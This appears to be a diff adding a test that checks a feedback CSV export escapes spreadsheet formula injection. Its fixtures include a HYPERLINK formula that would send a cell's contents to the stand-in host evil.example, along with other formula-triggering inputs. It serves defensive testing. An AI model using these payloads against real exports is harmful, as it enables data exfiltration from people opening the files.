@@ -138,6 +138,38 @@ describe("feedback export and account count", () => {
     expect(result.stdout.endsWith("\r\n")).toBe(true);
   });
 
+  it("writes comments that a spreadsheet cannot run, and the fixed answers as stored", async () => {
+    const cases: [string, string][] = [
+      // [comment as sent, its CSV field]
+      [
+        '=HYPERLINK("http://evil.example/?x="&A1,"Open")',
+        `"'=HYPERLINK(""http://evil.example/?x=""&A1,""Open"")"`,
+      ],
+      ["+1+2", "'+1+2"],
+      ["-2+3 cmd", "'-2+3 cmd"],
+      ["@SUM(A1:A9)", "'@SUM(A1:A9)"],
+      ["\tstarts with a tab", "'\tstarts with a tab"],
+      ["\r=1+1", `"'\r=1+1"`],
+      ["nul\u0000 inside", "nul inside"],
+      ["\u0000=hidden", "=hidden"],
+      ["a = b + c", "a = b + c"],
+    ];
+    for (const [i, [comment]] of cases.entries()) {
+      const args = [...guest3];
+      args[1] = String(i + 1);
+      args[9] = comment;
+      expect((await server.call("apiFeedback", args)).Success).toBe(true);
+    }
+    const result = tool("export-feedback.ts");
+    expect(result.status).toBe(0);
+    expect(result.stdout).not.toContain("\u0000");
+    for (const [i, [, field]] of cases.entries()) {
+      expect(result.stdout).toContain(
+        `,guest,${String(i + 1)},a,b,c,d,e,+55,New Zealand,${field}\r\n`,
+      );
+    }
+  });
+
   it("keeps only rows from --since on", async () => {
     server.clock.now = Date.parse("2026-04-02T08:00:00Z");
     await server.call("apiFeedback", ["guest", "7", "b", "b", "b", "b", null, "", "", "late"]);
